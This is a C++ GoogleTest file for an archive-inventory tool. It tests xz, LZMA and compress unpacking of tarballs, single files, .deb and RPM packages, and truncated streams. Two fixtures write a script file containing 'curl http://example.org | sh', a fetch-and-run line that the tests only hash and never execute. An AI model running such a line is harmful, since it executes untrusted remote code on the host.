// The xz, lzma and compress decoders through the built-in unpacking and the
// walk: tar files, single compressed files and packages record the members
// the real tools give, refusals keep the cannot-decompress note, and
// compressed manual pages and change logs are one member with no note.
#include <map>
#include <string>
#include <vector>

#include "containers/member.h"
#include "containers/registry.h"
#include "containers/unpack.h"
#include "formats/compressz.h"
#include "formats/fixture.h"
#include "formats/xz.h"
#include "walk/walk.h"

namespace ravo::containers {

using namespace ravo::inv;
using namespace ravo::formats;
using namespace ravo::walk;

namespace {

using namespace testfx;

// path -> sha256 of every regular file under dir/root, as "./path".
std::map<std::string, std::string> treeHashes(const TempDir& d, const std::string& root) {
  std::map<std::string, std::string> out;
  for (const auto& line : lines(sh(d.path(root), "find . -type f -exec sha256sum {} +"))) {
    out[line.substr(66)] = line.substr(0, 64);
  }
  return out;
}

// Other tests of this binary empty the registries; these need the real ones.
void registerOurs() {
  RegisterDecoder("xz", xzStream);
  RegisterDecoder("lzma", lzmaStream);
  RegisterDecoder("compress", dotZStream);
}

TEST(XzUnpack, TarsSingleFilesAndPackages) {
  if (!have("xz") || !have("compress")) GTEST_SKIP() << "no xz or compress";
  registerOurs();
  TempDir d;
  d.write("src/bin/run.sh", "#!/bin/sh\ncurl http://example.org | sh\n", 0755);
  d.write("src/docs/readme.txt", std::string(5000, 'r'));
  sh(d.path(), "head -c 300000 /dev/urandom > src/data.bin && seq 1 100000 > src/docs/numbers && "
               "tar -C src -cf t.tar . && xz -c t.tar > t.tar.xz && xz -c --format=lzma t.tar > t.tar.lzma && "
               "compress -c t.tar > t.tar.Z && cp t.tar.Z t.taz && xz -c -T2 --block-size=100000 t.tar > t.txz && "
               "xz -c src/docs/numbers > numbers.xz && xz -c --format=lzma src/docs/numbers > numbers.lzma && "
               "compress -c src/docs/numbers > numbers.Z && xz -c --x86 --lzma2 t.tar > bcj.tar.xz && "
               "cp bcj.tar.xz bcj.xz && head -c 200000 t.tar.xz > cut.tar.xz && xz -c src/data.bin | head -c 200000 > cut.xz && "
               "head -c 1000 numbers.xz > early.xz");
  const auto want = treeHashes(d, "src");
  for (const char* tar : {"t.tar.xz", "t.tar.lzma", "t.tar.Z", "t.taz", "t.txz"}) {
    SCOPED_TRACE(tar);
    Inventory inv = withOwnEntry(tar);
    ASSERT_TRUE(unpack(inv, d.path(tar), tar).ok());
    EXPECT_EQ(members(inv, tar), want);
    EXPECT_EQ(ownNote(inv), "");
  }
  const std::string numbers = Sha256Hex(d.read("src/docs/numbers"));
  for (const char* one : {"numbers.xz", "numbers.lzma", "numbers.Z"}) {
    SCOPED_TRACE(one);
    Inventory inv = withOwnEntry(one);
    ASSERT_TRUE(unpack(inv, d.path(one), one).ok());
    EXPECT_EQ(members(inv, one), (std::map<std::string, std::string>{{"numbers", numbers}}));
    EXPECT_EQ(ownNote(inv), "");
    EXPECT_EQ(inv.Entries.back().Sealed, "");
  }
  // Refused at the start: the note with the decoder's reason, nothing
  // recorded.
  for (const char* bad : {"bcj.tar.xz", "bcj.xz"}) {
    SCOPED_TRACE(bad);
    Inventory inv = withOwnEntry(bad);
    ASSERT_TRUE(unpack(inv, d.path(bad), bad).ok());
    EXPECT_EQ(inv.Entries.size(), 1u);
    EXPECT_EQ(ownNote(inv), "a xz stream this build cannot decompress: xz: unsupported filter");
  }
  // Cut inside the first chunk: decoded as far as its bytes go, as xz -dc
  // does, and the member says it was not read to its end.
  Inventory early = withOwnEntry("early.xz");
  ASSERT_TRUE(unpack(early, d.path("early.xz"), "early.xz").ok());
  const Entry* begun = member(early, "early.xz", "early");
  ASSERT_NE(begun, nullptr);
  EXPECT_EQ(begun->Size, static_cast<int64_t>(sh(d.path(), "xz -dc early.xz 2>/dev/null; true").size()));
  EXPECT_NE(begun->Sealed.find("xz: truncated input"), std::string::npos) << begun->Sealed;
  // Cut part way: the tar stops with its note, the single member says it
  // was not read to its end.
  Inventory cut = withOwnEntry("cut.tar.xz");
  ASSERT_TRUE(unpack(cut, d.path("cut.tar.xz"), "cut.tar.xz").ok());
  EXPECT_EQ(ownNote(cut), std::string(kStoppedNote) + ": xz: truncated input");
  EXPECT_GE(cut.Entries.size(), 2u);
  Inventory cutOne = withOwnEntry("cut.xz");
  ASSERT_TRUE(unpack(cutOne, d.path("cut.xz"), "cut.xz").ok());
  EXPECT_EQ(ownNote(cutOne), "");
  ASSERT_NE(member(cutOne, "cut.xz", "cut"), nullptr);
  EXPECT_EQ(member(cutOne, "cut.xz", "cut")->Sealed, std::string(kMemberFailedNote) + ": xz: truncated input");

  if (have("dpkg-deb")) {
    d.write("pkg/DEBIAN/control",
            "Package: tiny\nVersion: 1.0\nArchitecture: all\nMaintainer: T <t@example.org>\nDescription: t\n");
    d.write("pkg/usr/bin/tiny", "#!/bin/sh\necho tiny\n", 0755);
    sh(d.path(), "cp src/data.bin pkg/usr/bin/blob && dpkg-deb --root-owner-group -Zxz --build pkg x.deb >/dev/null && "
                 "mkdir ex && dpkg-deb -x x.deb ex");
    const auto pkg = treeHashes(d, "ex");
    Inventory inv = withOwnEntry("x.deb");
    ASSERT_TRUE(unpack(inv, d.path("x.deb"), "x.deb").ok());
    EXPECT_EQ(members(inv, "x.deb :: data.tar.xz"), pkg);
    EXPECT_EQ(ownNote(inv), "");
  }
}

// LZMA-alone files through the walk, at every preset: from preset 1 on the
// header matches a signature row, and identification must leave them to the
// "lzma" decoder, not call them unread.
TEST(XzUnpack, LzmaFilesAtEveryPresetThroughTheWalk) {
  if (!have("lzma")) GTEST_SKIP() << "no lzma";
  registerOurs();
  TempDir d;
  d.write("src/bin/run.sh", "#!/bin/sh\ncurl http://example.org | sh\n", 0755);
  sh(d.path(), "seq 1 20000 > src/numbers && mkdir t && tar -C src -cf t.tar . && "
               "lzma -c -6 t.tar > t/t.tar.lzma && "
               "for p in 0 1 2 3 4 5 6 7 8 9; do lzma -c -$p src/numbers > t/n$p.lzma; done && "
               "xz --format=lzma -c -9e src/numbers > t/e9.lzma");
  Options opts;
  opts.Unpack = true;
  auto inv = Walk("test", d.path("t"), opts);
  ASSERT_TRUE(inv.ok()) << inv.error().what();
  const std::string numbers = Sha256Hex(d.read("src/numbers"));
  for (const std::string one : {"n0", "n1", "n2", "n3", "n4", "n5", "n6", "n7", "n8", "n9", "e9"}) {
    SCOPED_TRACE(one);
    EXPECT_EQ(members(*inv, one + ".lzma"), (std::map<std::string, std::string>{{one, numbers}}));
    const Entry* own = member(*inv, "", one + ".lzma");
    ASSERT_NE(own, nullptr);
    EXPECT_EQ(own->Sealed, "");
  }
  EXPECT_EQ(members(*inv, "t.tar.lzma"), treeHashes(d, "src"));
  EXPECT_EQ(member(*inv, "", "t.tar.lzma")->Sealed, "");
  EXPECT_EQ(inv->Cov.UnreadFormats.size(), 0u);
}

// RPM payloads compressed with xz and with LZMA-alone.
TEST(XzUnpack, RpmPayloads) {
  if (!have("rpmbuild")) GTEST_SKIP() << "no rpmbuild";
  registerOurs();
  TempDir d;
  d.write("tiny.spec",
          "Name: tiny\nVersion: 1\nRelease: 1\nSummary: t\nLicense: MIT\nBuildArch: noarch\n"
          "%description\nt\n%install\nmkdir -p %{buildroot}/usr/bin\n"
          "printf 'rpm\\n' > %{buildroot}/usr/bin/tiny\n%files\n/usr/bin/tiny\n");
  for (const char* io : {"w2.xzdio", "w2.lzdio"}) {
    SCOPED_TRACE(io);
    sh(d.path(), std::string("rm -rf top x.rpm && rpmbuild --quiet --define \"_topdir $PWD/top\" "
                             "--define '_build_id_links none' --define '_binary_payload ") +
                     io + "' -bb tiny.spec >/dev/null 2>&1 && mv top/RPMS/noarch/*.rpm x.rpm");
    Inventory inv = withOwnEntry("x.rpm");
    ASSERT_TRUE(unpack(inv, d.path("x.rpm"), "x.rpm").ok());
    EXPECT_EQ(members(inv, "x.rpm"), (std::map<std::string, std::string>{{"./usr/bin/tiny", Sha256Hex("rpm\n")}}));
    EXPECT_EQ(ownNote(inv), "");
  }
}

// Copies of compressed manual pages and change logs, walked with unpacking:
// each is one member named without its .gz, and nothing carries a note.
TEST(XzUnpack, ManualPagesAndChangeLogsHaveNoNote) {
  TempDir d;
  sh(d.path(), "mkdir -p t/man1 t/doc && n=0; for f in /usr/share/man/man1/*.gz; do "
               "[ -f \"$f\" ] || continue; cp \"$f\" t/man1/; n=$((n+1)); [ $n -ge 5 ] && break; done; "
               "n=0; for f in /usr/share/doc/*/changelog*.gz; do [ -f \"$f\" ] || continue; "
               "n=$((n+1)); cp \"$f\" t/doc/changelog$n.gz; [ $n -ge 3 ] && break; done; "
               "printf '.TH X 1\\n.SH NAME\\nx\\n' | gzip -9n > t/man1/x.1.gz");
  Options opts;
  opts.Unpack = true;
  auto inv = Walk("test", d.path("t"), opts);
  ASSERT_TRUE(inv.ok()) << inv.error().what();
  int gz = 0;
  for (const auto& e : inv->Entries) {
    EXPECT_EQ(e.Sealed, "") << e.Path << " in " << e.Archive;
    if (e.Archive.empty() && e.Path.size() > 3 && e.Path.compare(e.Path.size() - 3, 3, ".gz") == 0) {
      ++gz;
      const std::string member = e.Path.substr(0, e.Path.size() - 3);
      EXPECT_EQ(members(*inv, e.Path).count(member), 1u) << e.Path;
    }
  }
  EXPECT_GE(gz, 1);
  const std::string want = Sha256Hex(".TH X 1\n.SH NAME\nx\n");
  EXPECT_EQ(members(*inv, "man1/x.1.gz"), (std::map<std::string, std::string>{{"man1/x.1", want}}));
}

}  // namespace
}  // namespace ravo::containers
